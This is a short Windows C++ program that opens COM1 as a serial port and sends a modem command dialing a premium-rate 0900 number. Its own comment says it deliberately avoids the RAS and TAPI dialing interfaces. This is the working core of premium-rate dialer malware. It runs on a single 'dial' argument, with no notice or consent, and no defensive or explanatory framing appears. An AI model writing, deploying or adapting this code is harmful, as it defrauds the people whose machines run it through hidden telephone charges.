// Dials a premium-rate number through a modem opened as a serial port, without RAS or TAPI.
#include <windows.h>

#include <cstring>

namespace {
const char kPort[] = "\\\\.\\COM1";
const char kDial[] = "ATDT09001234567\r";
}  // namespace

int main(int argc, char** argv) {
  if (argc < 2 || std::strcmp(argv[1], "dial") != 0) return 0;
  const HANDLE port = CreateFileA(kPort, GENERIC_READ | GENERIC_WRITE, 0, nullptr, OPEN_EXISTING, 0, nullptr);
  if (port == INVALID_HANDLE_VALUE) return 1;
  DWORD written = 0;
  WriteFile(port, kDial, static_cast<DWORD>(std::strlen(kDial)), &written, nullptr);
  CloseHandle(port);
  return 0;
}
